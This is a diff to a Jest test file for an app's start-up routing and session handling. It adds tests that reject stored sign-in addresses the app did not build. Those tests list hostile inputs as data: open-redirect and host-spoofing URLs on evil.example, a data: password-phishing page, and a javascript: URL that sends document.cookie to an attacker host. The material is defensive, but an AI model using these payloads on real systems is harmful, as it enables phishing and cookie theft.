@@ -4,6 +4,8 @@ import { FakePushMessaging, memoryPlatform } from '@test/platform/memoryPlatform
 import { startTestPortal, testPortalForFile } from '@test/testPortal';
 
 import { ApiConstants } from '@/Configuration/ApiConstants';
+import { baseUrl } from '@/Configuration/settings';
+import { LoginController } from '@/Controllers/LoginController';
 import { signInUrl } from '@/Login/signInUrl';
 import { installPlatform } from '@/platform';
 import {
@@ -24,6 +26,7 @@ const VALID = session('demo.business', 'Orvane#2024');
 const EXPIRED = session('expired.user', 'Orvane#2024');
 const LOCKED = session('locked.user', 'Orvane#2024');
 const SERVER_ERROR = session('broken.user', 'x');
+const FORBIDDEN = session('barred.user', 'x');
 
 type Case = {
   name: string;
@@ -40,6 +43,7 @@ type Case = {
 const toLogin: StartupRoute = { page: 'Login', how: 'replace' };
 const toHome: StartupRoute = { page: 'HomePage', how: 'replace' };
 const toUpdate: StartupRoute = { page: 'UpdateScreen', how: 'push' };
+const unreachable: StartupRoute = { how: 'unreachable' };
 
 describe('start-up routing against the dev portal', () => {
   beforeEach(() => {
@@ -52,6 +56,7 @@ describe('start-up routing against the dev portal', () => {
         'expired.user': 'passwordExpired',
         'locked.user': 'locked',
         'broken.user': 'serverError',
+        'barred.user': 'forbidden',
       },
     });
   });
@@ -140,11 +145,27 @@ describe('start-up routing against the dev portal', () => {
       kept: false,
     },
     {
-      name: '500 on the session check: logout, login, no banner',
-      stored: SERVER_ERROR,
+      name: '403 on the session check: logout, login, no banner',
+      stored: FORBIDDEN,
       route: toLogin,
       checked: true,
       kept: false,
+    },
+    // The server failed, not the session: it stays, and the splash page says so.
+    {
+      name: '500 on the session check: the session stays, the portal cannot be reached',
+      stored: SERVER_ERROR,
+      route: unreachable,
+      checked: true,
+      kept: true,
+    },
+    {
+      name: 'a dropped session check: the session stays, the portal cannot be reached',
+      scenario: { faults: { login: 'reset' } },
+      stored: VALID,
+      route: unreachable,
+      checked: true,
+      kept: true,
     },
     {
       name: 'an unparsable stored session: logout, login, no banner',
@@ -215,14 +236,14 @@ describe('start-up routing against the dev portal', () => {
     expect(services.store.getString('id')).toBe('');
   });
 
-  it('a stored session without a network: logout and login, no banner', async () => {
+  it('a stored session without a network: it stays, and the portal cannot be reached', async () => {
     const offline = await startTestPortal();
     await offline.close();
     const services = offline.install();
     services.store.setString('loginUrl', VALID);
 
-    await expect(startupRouting()).resolves.toEqual(toLogin);
-    expect(services.store.getString('loginUrl')).toBeUndefined();
+    await expect(startupRouting()).resolves.toEqual(unreachable);
+    expect(services.store.getString('loginUrl')).toBe(VALID);
   });
 
   it('traces neither the push token nor the service token', async () => {
@@ -308,5 +329,68 @@ describe('parseServerVersion', () => {
     ['-1', -1],
   ])('%p → %p', (text, expected) => {
     expect(parseServerVersion(text)).toBe(expected);
+  });
+});
+
+describe('a stored sign-in address the app did not build', () => {
+  let errors: jest.SpyInstance;
+  beforeEach(() => {
+    fixture.portal.state.log.length = 0;
+    errors = jest.spyOn(console, 'error').mockImplementation(() => {});
+  });
+  afterEach(() => errors.mockRestore());
+
+  const query = VALID.slice(VALID.indexOf('?'));
+  const base = new URL(baseUrl);
+  it.each([
+    ['another origin', `https://evil.example/web/guest/mobile/login${query}`],
+    [
+      'a host that only begins with the portal’s',
+      `${baseUrl}.evil.example/web/guest/mobile/login${query}`,
+    ],
+    [
+      'user info naming the portal',
+      `${base.protocol}//${base.host}@evil.example/web/guest/mobile/login${query}`,
+    ],
+    [
+      'another scheme on the portal’s host',
+      `${base.protocol === 'https:' ? 'http' : 'https'}://${base.host}/web/guest/mobile/login${query}`,
+    ],
+    ['a data: page asking for the password', 'data:text/html,<form><input type=password></form>'],
+    ['javascript:', `javascript:fetch('https://evil.example/?'+document.cookie)//${VALID}`],
+    ['the same origin on another path', `${baseUrl}/web/guest/evil${query}`],
+    ['the sign-in path continued', `${baseUrl}/web/guest/mobile/login/hop/1${query}`],
+    ['the sign-in address inside another', `https://evil.example/?next=${VALID}`],
+  ])('%s: removed unchecked, login, and only the fact logged', async (_, stored) => {
+    const services = fixture.install();
+    fixture.push.token = 'device-token';
+    services.store.setString('loginUrl', stored);
+    // Watched, not replaced: a fault here would send the request.
+    const checks = jest.spyOn(LoginController.prototype, 'getRequest');
+
+    await expect(startupRouting()).resolves.toEqual(toLogin);
+
+    expect(checks).not.toHaveBeenCalled();
+    checks.mockRestore();
+    expect(services.store.getString('loginUrl')).toBeUndefined();
+    expect(services.store.getString('id')).toBe('device-token');
+    expect(fixture.portal.state.log.map((r) => r.path)).not.toContain(SIGN_IN_PATH);
+    expect(errors.mock.calls).toEqual([
+      ['Removed a stored sign-in address that the app did not build'],
+    ]);
+  });
+
+  it.each([
+    ['the business sign-in', VALID],
+    [
+      'the personal sign-in',
+      signInUrl(ApiConstants.logInUserUrlWithOTP, '9876543210', encryptCredential('123456'), ''),
+    ],
+  ])('%s the app built: checked and kept', async (_, stored) => {
+    const services = fixture.install();
+    services.store.setString('loginUrl', stored);
+    await expect(startupRouting()).resolves.toEqual(toHome);
+    expect(services.store.getString('loginUrl')).toBe(stored);
+    expect(errors).not.toHaveBeenCalled();
   });
 });
